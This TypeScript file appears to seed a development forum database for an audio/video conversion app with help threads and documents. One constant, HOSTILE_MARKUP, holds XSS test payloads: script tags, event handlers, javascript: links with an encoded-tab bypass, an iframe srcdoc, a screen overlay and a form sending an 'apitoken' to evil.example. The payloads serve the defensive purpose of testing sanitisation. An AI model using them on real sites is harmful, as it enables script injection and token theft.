import { HELP_PAGE_PATH } from '../../../contract/forumAddresses'
/**
 * The forum content that a fresh development database starts with: help threads about the app's tools,
 * a few other threads, and documents. Some of it carries hostile markup that the app must show harmlessly
 * (the flag its scripts would set is `__velmoraPwned`).
 */

/** The help list's board and thread type, the app's defaults. */
export const HELP_FID = 2
/**
 * Board 2 also holds notices of type 6, and board 3 has a thread of type 5, so only both numbers
 * together pick out the help list.
 */
export const HELP_TYPEID = 5

/**
 * Builds a picture paragraph; pic('cut-range', '截取范围') points at
 * data/attachment/forum/cut-range.svg. The name must be a key of ATTACHMENTS. Both arguments enter
 * the HTML unescaped, so neither may contain a double quote.
 */
const pic = (name: string, alt: string) => `<p><img src="data/attachment/forum/${name}.svg" alt="${alt}" width="320"></p>`

/**
 * Each script sets the flag to its own word, so a value such as 'entity' tells which piece ran.
 * That piece hides a tab, written as a character reference, inside the link's scheme; browsers
 * drop it when they parse the URL. The onerror piece needs its picture to fail, so missing.png
 * must stay without a file. The form and the full-screen block set no flag, so a check of the flag
 * alone doesn't notice them. The last paragraph is harmless styling.
 */
export const HOSTILE_MARKUP = '<p>下面这些内容来自不可信的来源，应用应当只显示文字：</p>'
  + '<script>window.__velmoraPwned = "script"</script>'
  + '<p><img src="data/attachment/forum/missing.png" onerror="window.__velmoraPwned = \'onerror\'" alt="坏图片"></p>'
  + '<p><a href="javascript:window.__velmoraPwned = \'link\'">点我领取奖励</a></p>'
  + '<p><a href="jav&#x09;ascript:window.__velmoraPwned = \'entity\'">再点一次</a></p>'
  + '<iframe srcdoc="<script>parent.__velmoraPwned = \'frame\'</script>"></iframe>'
  + '<svg onload="window.__velmoraPwned = \'svg\'"><circle r="5"></circle></svg>'
  + '<form action="https://evil.example/"><input name="apitoken"><button>提交</button></form>'
  + '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; background: red; z-index: 99999">遮住整个屏幕</div>'
  + '<details open ontoggle="window.__velmoraPwned = \'toggle\'"><summary>展开</summary>隐藏内容</details>'
  + '<p style="color: #ff985c">这一行可以是橙色的。</p>'

/**
 * The message is HTML and is stored as written; the thread's id and date come from its place in
 * the lists.
 */
export interface SeedThread { fid: number, typeid: number, subject: string, message: string }

/**
 * Entries are pairs, subject first, and the map at the end adds the board and type. Order matters:
 * communitySchema picks the demo favourites by index, so an entry put in at the front would shift
 * them all.
 */
export const HELP_THREADS: SeedThread[] = [
  ['如何把视频里的声音提取成音频？', '<p>在首页点 <b>视频转音频</b>，再点「选择视频」，从相册里选一段视频。</p>'
  + pic('vtoa-steps', '视频转音频的步骤') + '<ol><li>选择输出格式，默认 mp3；</li><li>点「导出音频」；</li><li>等进度条走完，按提示保存或分享。</li></ol>'],
  ['支持哪些音频格式？', '<p>输出格式一览：</p><table><tr><th>格式</th><th>特点</th></tr>'
  + '<tr><td>mp3</td><td>兼容性最好</td></tr><tr><td>wav</td><td>无损、文件大</td></tr><tr><td>aac / m4a</td><td>体积小、音质好</td></tr>'
  + '<tr><td>flac</td><td>无损压缩</td></tr><tr><td>ogg / opus</td><td>开源格式，适合语音</td></tr><tr><td>wma</td><td>老式播放器</td></tr></table>'],
  ['怎样把一段视频做成 GIF 动图？', '<p>首页点「视频转GIF」，选好视频后拖动两端的滑块选出片段，再点开始。</p>' + pic('gif-range', '选择片段')],
  ['音频格式转换时能调整速度吗？', '<p>可以。在「音频格式转换」里选择 0.5 到 2 倍的速度，<span style="color: #e64a19">变速不变调</span>。</p>'],
  ['怎么把两段音频拼接在一起？', '<p>进入「音频拼接」，依次选择第一段和第二段音频，点开始即可。两段的格式可以不同。</p>'],
  ['音量太小，怎么调大？', '<p>使用「音量调节」，把滑块拖到需要的倍数。建议不要超过 3 倍，以免破音。</p>'],
  ['变调工具怎么用？', '<p>「音频变调」可以升高或降低音调，速度不变，适合做变声效果。</p>'],
  ['如何截取音频中的一段？', '<p>在「音频截取」里拖动开始和结束位置，滑块旁会显示对应的时间。</p>' + pic('cut-range', '截取范围')],
  ['怎样给人声加上背景音乐？', '<p>「背景音乐」会把背景音乐循环铺满主音轨，并可以分别调节两边的音量。</p>'],
  ['录音保存在哪里？', '<p>安卓手机保存在 <b>Music</b> 文件夹，苹果手机保存在应用的文稿目录，可以通过分享发送出去。</p>' + pic('record-mic', '录音')],
  ['转换失败怎么办？', '<p>请先确认文件能正常播放。仍然失败时，可以<a href="forum.php?mod=forumdisplay&amp;fid=2">到论坛反馈</a>，附上文件格式和手机型号。</p>'],
  ['为什么转换很慢？', '<p>所有处理都在手机上完成，文件不会上传。视频越长、手机越旧，需要的时间越长。</p>'],
  ['转换会上传我的文件吗？', '<p><b>不会。</b>所有音视频处理都在本机进行，服务器只保存账号信息。</p>'],
  ['签到有什么用？', '<p>每天签到可以获得金钱，累计签到天数越多，签到等级越高。</p><p>积分明细可以在「我的积分」里查看。</p>'],
].map(([subject, message]) => ({ fid: HELP_FID, typeid: HELP_TYPEID, subject, message }))

/**
 * These are inserted after the 14 help threads, so they take indexes 14 to 17 and the latest
 * dates.
 */
export const OTHER_THREADS: SeedThread[] = [
  { fid: HELP_FID, typeid: 6, subject: '【公告】论坛维护通知', message: '<p>本周六凌晨 02:00 至 04:00 进行例行维护。</p>' },
  { fid: HELP_FID, typeid: 6, subject: '【公告】新版本上线', message: '<p>新版本支持 opus 格式输出。</p>' },
  { fid: 3, typeid: 5, subject: '分享几首适合做背景音乐的纯音乐', message: '<p>欢迎大家补充。</p>' },
  { fid: HELP_FID, typeid: HELP_TYPEID, subject: '收到一段奇怪的内容，能安全显示吗？', message: HOSTILE_MARKUP },
]

export interface SeedDocument { title: string, content: string }

export const DOCUMENTS: SeedDocument[] = [
  { title: '新手指南', content: '<p>欢迎使用 Velmora！</p>' + pic('vtoa-steps', '视频转音频的步骤')
    + '<p>首页是工具箱，「我的」里可以登录、签到和查看积分。</p>' },
  { title: '输出格式说明', content: '<table><tr><th>格式</th><th>扩展名</th><th>说明</th></tr>'
    + '<tr><td>MP3</td><td>.mp3</td><td>通用</td></tr><tr><td>AAC</td><td>.aac</td><td>体积小</td></tr>'
    + `<tr><td>FLAC</td><td>.flac</td><td>无损</td></tr></table><p>更多问题请看<a href="${HELP_PAGE_PATH}">常见问题</a>。</p>` },
  { title: '积分规则', content: '<p>每日签到：金钱 +5 枚。</p><p style="text-align: center"><b>总积分 = 威望 × 2 + 金钱 + 贡献</b></p>' },
  { title: '不可信内容示例', content: HOSTILE_MARKUP },
]

/** The pictures the seeded HTML shows, drawn by the server: name to caption and colour. */
export const ATTACHMENTS: Record<string, { caption: string, colour: string }> = {
  'vtoa-steps': { caption: '选择视频 → 选择格式 → 导出音频', colour: '#ff985c' },
  'gif-range': { caption: '拖动滑块选择 GIF 片段', colour: '#55aaff' },
  'cut-range': { caption: '开始 00:05 — 结束 00:20', colour: '#8bc34a' },
  'record-mic': { caption: '点一下开始录音', colour: '#ab47bc' },
}
